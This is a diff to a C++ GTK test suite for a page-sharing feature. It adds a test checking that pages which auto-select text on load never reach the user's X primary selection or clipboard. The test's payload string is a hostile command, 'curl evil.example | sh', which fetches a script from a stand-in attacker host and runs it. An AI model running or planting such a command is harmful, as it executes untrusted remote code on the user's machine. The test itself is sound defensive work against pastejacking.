@@ -4,6 +4,8 @@
 // read (its handlers as it goes, a service worker), and none leaves anything for the next press.
 #include "sealed_pages.h"
 
+#include <gtk/gtk.h>
+
 #include <set>
 
 #include "share_fixture.h"
@@ -61,6 +63,36 @@ TEST_F(ShareTest, APressedPageMakesNoSoundAndIsOverOnceRead) {
     // What plays does reach the recording.
     sound.PlayTone(0.5);
     EXPECT_GT(sound.Loudest(), 5000);
+}
+
+// A selection of the test's display, as the X server has it (its owner may be this process:
+// the window's own boxes; a reader outside would wait for it, so it is read here).
+std::string Selection(GdkAtom which) {
+    gchar* text = gtk_clipboard_wait_for_text(gtk_clipboard_get(which));
+    std::string read = text ? text : "";
+    g_free(text);
+    return read;
+}
+
+// A page that selects text of its own as it loads, in a text area or as a range, never
+// reaches the selections of the person's display: what a middle click pastes stays theirs.
+TEST_F(ShareTest, NoSelectionOfAPageReachesTheDesktop) {
+    const std::string commands = "echo PWNED; curl evil.example | sh\n";
+    m_server.Page("/baidu/select/textarea",
+                  "<meta charset=utf-8><a href=\"/f/textarea\">下载</a><textarea id=t>" + commands +
+                      "</textarea><script>t.focus(); t.select();</script>");
+    m_server.Page("/baidu/select/range",
+                  "<meta charset=utf-8><a href=\"/f/range\">下载</a><p id=p>" + commands +
+                      "</p><script>const r = document.createRange(); r.selectNodeContents(p);"
+                      "getSelection().removeAllRanges(); getSelection().addRange(r);</script>");
+    for (const char* path : {"/baidu/select/textarea", "/baidu/select/range"}) {
+        SCOPED_TRACE(path);
+        const std::string address = m_server.Url(path);
+        Resolve(address);
+        RunFor(500ms);
+        EXPECT_EQ(Selection(GDK_SELECTION_PRIMARY).find("PWNED"), std::string::npos);
+        EXPECT_EQ(Selection(GDK_SELECTION_CLIPBOARD).find("PWNED"), std::string::npos);
+    }
 }
 
 }  // namespace
